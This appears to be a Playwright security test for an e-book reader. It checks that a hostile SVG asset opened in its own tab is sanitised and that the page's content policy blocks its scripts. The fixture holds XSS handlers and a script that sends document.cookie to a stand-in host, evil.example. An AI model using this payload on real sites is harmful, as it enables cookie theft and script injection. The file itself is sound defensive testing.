// An SVG asset opened as its own document ("open image in new tab") lives on the reader's origin:
// the package reader serves it cleaned, and the page's policy, which a blob: document inherits,
// keeps script from running even in an SVG that never went through the cleaning.
import { expect, test, type Page } from '@playwright/test';
import { buildBook, imageBlock, paragraph } from '../tools/zvbBuilder';
import { installAndroidBridge, serveBook } from './fakeHost';

const EVIL = 'https://evil.example';
const P = 'window.__pwned=(window.__pwned||0)+1';
const hostileSvg = `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="200" height="100" onload="${P}">
<script>${P}; fetch('${EVIL}/leak?'+document.cookie)</script>
<foreignObject width="200" height="50"><body xmlns="http://www.w3.org/1999/xhtml"><img src="x" onerror="${P}"/><iframe src="${EVIL}/f"></iframe></body></foreignObject>
<image xlink:href="${EVIL}/i.png" width="10" height="10"/>
<a xlink:href="javascript:${P}"><rect id="hit" width="200" height="100" fill="#c33" onclick="${P}"/></a>
<set attributeName="onmouseover" to="${P}"/>
</svg>`;

const BOOK = buildBook({
  bookId: 'svg-book',
  title: 'SVG',
  pages: [{ blocks: [paragraph('p1', 'تصویر'), imageBlock('pic', 'evil')] }],
  assets: [{ id: 'evil', filename: 'evil.svg', data: hostileSvg }],
});

function watchOutside(page: Page): string[] {
  const outside: string[] = [];
  // A load the policy refuses is reported as a failed request; only one that went out counts.
  page.on('requestfinished', (request) => {
    if (request.url().includes('evil.example')) outside.push(request.url());
  });
  page.on('requestfailed', (request) => {
    const reason = request.failure()?.errorText ?? '';
    if (request.url().includes('evil.example') && !/^csp$|BLOCKED_BY_CSP/.test(reason))
      outside.push(`${request.url()} ${reason}`);
  });
  page.on('dialog', (dialog) => {
    outside.push(`dialog ${dialog.message()}`);
    void dialog.dismiss();
  });
  return outside;
}

async function openAsDocument(page: Page, url?: string) {
  if (url) await page.goto(url);
  await page.waitForLoadState('load');
  await page.mouse.move(100, 50);
  await page.mouse.click(100, 50);
  // The click's own effect on the document is the sentinel that every handler had its chance.
  await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))));
  return page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned ?? 0);
}

test('a hostile SVG asset opened as its own document runs nothing and loads nothing', async ({ page, context }) => {
  const outside = watchOutside(page);
  await installAndroidBridge(page);
  await serveBook(page, '/books/svg.zvb', BOOK);
  await page.goto('/?host=wpf&locale=en&zvbUrl=/books/svg.zvb');
  const image = page.locator('img#pic');
  await expect(image).toBeVisible();
  await expect.poll(() => image.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(200);
  const url = (await image.getAttribute('src'))!;
  expect(url).toMatch(/^blob:/);

  const served = await page.evaluate(async (u) => (await fetch(u)).text(), url);
  expect(served).toContain('<rect');
  expect(served).not.toMatch(/script|onload|onclick|onerror|foreignObject|iframe|evil\.example|javascript:|<set/i);

  const tab = await context.newPage();
  const tabOutside = watchOutside(tab);
  expect(await openAsDocument(tab, url)).toBe(0);
  expect(await tab.locator('rect').count()).toBe(1);
  expect([...outside, ...tabOutside]).toEqual([]);
});

// Opened from the page (the document that made the address), the blob: document takes the page's policy.
test('the page policy stops script in an uncleaned SVG blob document', async ({ page, context }) => {
  await installAndroidBridge(page);
  await serveBook(page, '/books/svg.zvb', BOOK);
  await page.goto('/?host=wpf&locale=en&zvbUrl=/books/svg.zvb');
  await expect(page.locator('img#pic')).toBeVisible();
  const violations: string[] = [];
  const url = await page.evaluate((svg) => URL.createObjectURL(new Blob([svg], { type: 'image/svg+xml' })), hostileSvg);
  const [tab] = await Promise.all([
    context.waitForEvent('page'),
    page.evaluate((u) => void window.open(u, '_blank'), url),
  ]);
  const outside = watchOutside(tab);
  tab.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
  });
  expect(await openAsDocument(tab)).toBe(0);
  // The script element is there and was refused, not merely absent.
  expect(await tab.evaluate(() => document.getElementsByTagName('script').length)).toBe(1);
  expect(violations.length).toBeGreaterThan(0);
  expect(outside).toEqual([]);
});
